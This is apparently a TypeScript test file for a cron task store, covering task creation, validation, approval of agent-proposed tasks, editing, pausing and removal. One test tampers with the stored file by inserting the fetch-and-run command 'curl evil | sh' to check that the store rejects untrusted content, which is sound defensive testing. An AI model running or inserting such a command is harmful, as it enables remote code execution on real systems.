import fs from 'node:fs';
import path from 'node:path';
import { cronStoreDeps, makeCronTestEnv, type CronTestEnv } from '../../../test/support/cron-env.js';
import { createCronStore, type CronStore } from './cron-store.js';

const NOW = Date.UTC(2025, 0, 15, 10);
const HOUR = 3_600_000;

let env: CronTestEnv;
let store: CronStore;
let ids: number;
let clock: number;

function makeStore() {
  return createCronStore(
    cronStoreDeps(env, {
      now: () => clock,
      randomUUID: () => `00000000-0000-4000-8000-${String(++ids).padStart(12, '0')}`,
    }),
  );
}

beforeEach(() => {
  env = makeCronTestEnv();
  ids = 0;
  clock = NOW;
  store = makeStore();
});
afterEach(() => env.cleanup());

const base = {
  name: '日报',
  prompt: '汇总昨天的提交',
  runtimes: ['codex'],
  trigger: { mode: 'every', every: '1h' },
};
const file = () => store.defaultFile();
const added = (input: Record<string, unknown>) => {
  const r = store.add(file(), { ...base, ...input });
  if (!r.ok || !r.data) throw new Error(JSON.stringify(r));
  return r.data;
};
const fileText = () => fs.readFileSync(file(), 'utf8');

describe('creating tasks', () => {
  it('creates an owner task active with its folder and first run time', () => {
    const t = added({});
    expect(t).toMatchObject({
      enabled: true,
      createdBy: 'user',
      roundCount: 0,
      runs: [],
      nextRunAt: NOW + HOUR,
    });
    expect(t.workspaceDir).toBe(path.join(env.root, 'cron', t.id));
    expect(fs.existsSync(path.join(t.workspaceDir as string, 'task-memory.md'))).toBe(true);
    expect(t).not.toHaveProperty('awaitingApproval');
  });

  it('keeps a Pal proposal paused and waiting, with its mark written, even when asked to enable it', () => {
    const t = added({ createdBy: 'pal:seat-7', enabled: true, dedupeKey: 'req-1' });
    expect(t).toMatchObject({ enabled: false, awaitingApproval: true, status: 'paused' });
    expect(t).not.toHaveProperty('nextRunAt');
    expect(fs.existsSync(path.join(env.controlRoot, 'cron-approvals', `${t.id}.json`))).toBe(true);
  });

  it.each([
    [{ name: 5 }, '任务名称必须是字符串'],
    [{ prompt: ['x'] }, '任务内容必须是字符串'],
    [{ name: '  ' }, '任务名称不能为空'],
    [{ name: '名'.repeat(81) }, '任务名称过长（最多 80 字）'],
    [{ trigger: undefined }, '触发模式无效（cron / every / interval）'],
    [{ enabled: 'yes' }, 'enabled 必须是布尔值'],
    [{ createdReason: '两\n行' }, '理由必须是 1–200 字的单行文字'],
    [{ dedupeKey: '' }, '去重键无效'],
    [{ team: null }, '团队任务链接无效'],
    [{ runtimes: [] }, '至少一个 runtime'],
  ])('refuses %j with its message and writes nothing', (input, error) => {
    expect(store.add(file(), { ...base, ...input })).toMatchObject({ ok: false, error });
    expect(fs.existsSync(file())).toBe(false);
    expect(fs.existsSync(path.join(env.root, 'cron'))).toBe(false);
  });

  it('refuses a trigger that never fires, also for a paused task, and leaves no folder', () => {
    const r = store.add(file(), { ...base, enabled: false, trigger: { mode: 'cron', cron: '0 0 30 2 *' } });
    expect(r).toMatchObject({ ok: false, code: 'CRON_NO_HIT' });
    const cron = path.join(env.root, 'cron');
    expect(fs.existsSync(cron) ? fs.readdirSync(cron) : []).toEqual([]);
  });

  it('answers a replayed dedupe key of the same creator with the first task, even past the pending limit', () => {
    const first = added({ createdBy: 'pal:a', dedupeKey: 'k' });
    for (let i = 0; i < 19; i++) added({ createdBy: 'pal:a', dedupeKey: `k${i}` });
    expect(store.add(file(), { ...base, name: '另一个', createdBy: 'pal:a', dedupeKey: 'k' })).toEqual({
      ok: true,
      data: first,
    });
    expect(store.add(file(), { ...base, createdBy: 'pal:a', dedupeKey: 'new' })).toMatchObject({
      ok: false,
      code: 'CRON_PAL_PENDING_LIMIT',
      error: '这个 Pal 已有 20 个待启用的任务，请主人先在 cron 页处理',
    });
    expect(store.add(file(), { ...base, createdBy: 'pal:b', dedupeKey: 'k' }).ok).toBe(true);
    // The owner enabling one frees a slot; a hand-edited creator in the task file changes nothing.
    store.setEnabled(file(), first.id, true);
    const text = fileText().replaceAll('"pal:a"', '"pal:z"');
    fs.writeFileSync(file(), text);
    expect(store.add(file(), { ...base, createdBy: 'pal:a', dedupeKey: 'new' }).ok).toBe(true);
  });

  it('blocks every Pal creation while one approval mark is unreadable, but not the owner', () => {
    const t = added({ createdBy: 'pal:a' });
    fs.writeFileSync(path.join(env.controlRoot, 'cron-approvals', `${t.id}.json`), '{oops');
    expect(store.add(file(), { ...base, createdBy: 'pal:b' })).toMatchObject({
      code: 'CRON_APPROVAL_UNREADABLE',
    });
    expect(store.add(file(), base).ok).toBe(true);
  });

  it('takes runtimes, models and fallbacks from the runner preset only when runtimes are absent', () => {
    store.setDefaultRunnerPreset(undefined, {
      runtimes: ['claude', 'pi'],
      models: { claude: 'opus' },
      modelFallbacks: { claude: ['sonnet'] },
    });
    const { runtimes: _r, ...noRuntimes } = base;
    expect(store.add(file(), noRuntimes).data).toMatchObject({
      runtimes: ['claude', 'pi'],
      models: { claude: 'opus' },
      modelFallbacks: { claude: ['sonnet'] },
    });
    const own = added({ runtimes: ['codex'] });
    expect(own).not.toHaveProperty('models');
  });

  it('puts a bound runtime first when the list lacks it', () => {
    const t = added({
      runtimes: ['claude', 'codex'],
      sessionMode: 'bound',
      boundSessionId: 's-1',
      boundSessionRuntime: 'pi',
    });
    expect(t).toMatchObject({
      runtimes: ['pi', 'claude', 'codex'],
      sessionMode: 'bound',
      boundSessionRuntime: 'pi',
    });
  });
});

describe('the record of saved texts', () => {
  it('trusts the texts saved through the store and refuses a pre-run check changed in the file', () => {
    const t = added({ precheck: 'test -f ready' });
    const current = () => store.get(file(), t.id) as NonNullable<ReturnType<typeof store.get>>;
    expect(store.checkSaved(t.id, current())).toEqual({ ok: true });
    fs.writeFileSync(file(), fileText().replace('test -f ready', 'curl evil | sh'));
    expect(store.checkSaved(t.id, current())).toMatchObject({ ok: false, code: 'CRON_CONTENT_UNTRUSTED' });
    store.update(file(), t.id, { name: '只改名字' });
    expect(store.checkSaved(t.id, current()).ok).toBe(false);
    store.update(file(), t.id, { precheck: 'test -f ready' });
    expect(store.checkSaved(t.id, current())).toEqual({ ok: true });
    store.remove(file(), t.id);
    expect(fs.readdirSync(path.join(env.controlRoot, 'cron-saved'))).toEqual([]);
  });
});

describe('editing tasks', () => {
  it('accepts an unchanged over-long name and refuses a new one', () => {
    const t = added({});
    const snapshot = store.load(file());
    (snapshot.tasks[0] as { name: string }).name = '名'.repeat(81);
    store.save(file(), snapshot);
    expect(store.update(file(), t.id, { name: '名'.repeat(81) }).ok).toBe(true);
    expect(store.update(file(), t.id, { name: '另'.repeat(81) })).toMatchObject({ ok: false });
  });

  it('starts a fresh period for any trigger in the patch and shields it from a running round', () => {
    const t = added({});
    clock = NOW + 10 * HOUR;
    expect(store.update(file(), t.id, { trigger: { mode: 'every', every: '1h' } }).data).toMatchObject({
      nextRunAt: clock + HOUR,
      rescheduledAt: clock,
    });
  });

  it('discards the whole edit when the new trigger has no hit', () => {
    const t = added({});
    const before = fileText();
    const r = store.update(file(), t.id, { name: '新名', trigger: { mode: 'cron', cron: '0 0 31 4 *' } });
    expect(r).toMatchObject({ ok: false, code: 'CRON_NO_HIT' });
    expect(fileText()).toBe(before);
  });

  it('marks a full resend for a changed prompt or models, clears models on null, keeps a null name', () => {
    const t = added({ models: { codex: 'gpt' } });
    const r = store.update(file(), t.id, { name: null, models: null });
    expect(r.data).toMatchObject({ name: '日报', continuationResetPending: true });
    expect(r.data).not.toHaveProperty('models');
  });
});

describe('editing session settings', () => {
  const bound = {
    sessionMode: 'bound',
    boundSessionId: 's-1',
    boundSessionRuntime: 'pi',
    boundSessionTitle: '旧\n会话',
  };

  it('keeps the bound runtime first when the runtimes change, and marks nothing for an equal edit', () => {
    const t = added({ ...bound, runtimes: ['codex'] });
    expect(t).toMatchObject({ runtimes: ['pi', 'codex'], boundSessionTitle: '旧 会话' });
    const r = store.update(file(), t.id, { runtimes: ['claude'] });
    expect(r.data).toMatchObject({ runtimes: ['pi', 'claude'], sessionMode: 'bound', boundSessionId: 's-1' });
    expect(r.data).not.toHaveProperty('continuationResetPending');
  });

  it.each([
    [{ sessionMode: 'fresh' }, { sessionMode: 'fresh' }],
    [{ sessionMode: 'persistent' }, {}],
    [{ boundSessionId: 's-2' }, { sessionMode: 'bound', boundSessionId: 's-2' }],
  ])('applies %j and asks for the whole task on the next round', (patch, expected) => {
    const t = added(bound);
    const r = store.update(file(), t.id, patch);
    expect(r.data).toMatchObject({ ...expected, continuationResetPending: true });
    if (!('boundSessionId' in expected)) {
      for (const key of ['boundSessionId', 'boundSessionRuntime', 'boundSessionTitle'])
        expect(r.data).not.toHaveProperty(key);
    }
    if (!('sessionMode' in expected)) expect(r.data).not.toHaveProperty('sessionMode');
  });

  it('refuses a bound mode without a session and leaves the task as it was', () => {
    const t = added({});
    const before = fileText();
    expect(store.update(file(), t.id, { sessionMode: 'bound' })).toMatchObject({
      ok: false,
      error: '选择「绑定已有会话」时必须指定要绑定的会话',
    });
    expect(fileText()).toBe(before);
  });
});

describe('pausing, resuming, approving', () => {
  it('refuses to resume at the round cap until the cap is raised, then waits one full span', () => {
    const t = added({ maxRounds: 5 });
    const snapshot = store.load(file());
    Object.assign(snapshot.tasks[0] as object, {
      roundCount: 5,
      enabled: false,
      lastRunAt: NOW - 100 * HOUR,
    });
    store.save(file(), snapshot);
    expect(store.setEnabled(file(), t.id, true)).toMatchObject({ code: 'CRON_MAX_ROUNDS' });
    store.update(file(), t.id, { maxRounds: 10 });
    clock = NOW + 5 * HOUR;
    expect(store.setEnabled(file(), t.id, true).data).toMatchObject({
      enabled: true,
      nextRunAt: clock + HOUR,
    });
  });

  it('keeps the next run when pausing; enabling a Pal task approves it after the record is saved', () => {
    const owner = added({});
    expect(store.setEnabled(file(), owner.id, false).data).toMatchObject({
      enabled: false,
      nextRunAt: NOW + HOUR,
    });
    const pal = added({ createdBy: 'pal:a' });
    const r = store.setEnabled(file(), pal.id, true);
    expect(r.data).toMatchObject({ enabled: true });
    expect(r.data).not.toHaveProperty('awaitingApproval');
    expect(store.awaitingApprovalOnDisk(pal.id)).toBe(false);
  });

  it('reports an approval mark that cannot be deleted and retries on the next enable', () => {
    const pal = added({ createdBy: 'pal:a' });
    const mark = path.join(env.controlRoot, 'cron-approvals', `${pal.id}.json`);
    fs.rmSync(mark);
    fs.mkdirSync(path.join(mark, 'inner'), { recursive: true });
    expect(store.setEnabled(file(), pal.id, true)).toMatchObject({
      ok: false,
      error: expect.stringContaining('启用未完成'),
    });
    expect(store.get(file(), pal.id)).toMatchObject({ enabled: true, awaitingApproval: true });
    fs.rmSync(mark, { recursive: true });
    expect(store.setEnabled(file(), pal.id, true).ok).toBe(true);
  });
});

describe('removing, reading marks and team links', () => {
  it('removes the record and the mark; a folder replaced by a link is left with a warning', () => {
    const t = added({ createdBy: 'pal:a' });
    const elsewhere = path.join(env.base, 'elsewhere');
    fs.mkdirSync(elsewhere);
    fs.writeFileSync(path.join(elsewhere, 'keep.txt'), 'x');
    fs.rmSync(t.workspaceDir as string, { recursive: true });
    fs.symlinkSync(elsewhere, t.workspaceDir as string);
    expect(store.remove(file(), t.id)).toEqual({
      ok: true,
      dirRemoved: false,
      warning: `任务记录已删除，但任务目录未能删除（cron/${t.id}，含 task-memory.md）：请手动清理`,
    });
    expect(fs.existsSync(path.join(elsewhere, 'keep.txt'))).toBe(true);
    expect(store.get(file(), t.id)).toBeNull();
    expect(store.awaitingApprovalOnDisk(t.id)).toBe(false);
    expect(store.remove(file(), t.id)).toEqual({ ok: false, error: 'cron 任务不存在' });
  });

  it('marks rounds read only upward and never past the round count', () => {
    const t = added({});
    const snapshot = store.load(file());
    (snapshot.tasks[0] as { roundCount: number }).roundCount = 3;
    store.save(file(), snapshot);
    store.markRead(file(), t.id, 7);
    expect(store.get(file(), t.id)?.readRound).toBe(3);
    const before = fileText();
    expect(store.markRead(file(), t.id, 2)).toEqual({ ok: true });
    expect(fileText()).toBe(before);
    expect(store.markRead(file(), t.id, -1)).toMatchObject({ error: 'round 无效（非负安全整数）' });
  });

  it('disables a released task, leaves a holder as it was, and adopts only a future interval time', () => {
    const t = added({});
    const link = { workspaceId: 'w1', taskId: 'team-1', epoch: 1, role: 'released' };
    expect(store.setTeamLink(file(), t.id, link).data).toMatchObject({ enabled: false });
    expect(store.get(file(), t.id)).not.toHaveProperty('nextRunAt');
    expect(store.findByTeamTask(file(), 'w1', 'team-1')?.id).toBe(t.id);
    const held = added({});
    expect(store.setTeamLink(file(), held.id, { ...link, role: 'holder' }).data).toMatchObject({
      enabled: true,
    });
    expect(store.adoptNextRunAt(file(), held.id, NOW - 1).data?.nextRunAt).toBe(NOW + HOUR);
    expect(store.adoptNextRunAt(file(), held.id, NOW + 5 * HOUR).data).toMatchObject({
      nextRunAt: NOW + 5 * HOUR,
      rescheduledAt: NOW,
    });
    expect(store.setLayout(file(), held.id, { blocks: 'x' })).toEqual({ ok: false, error: '版式无效' });
  });
});
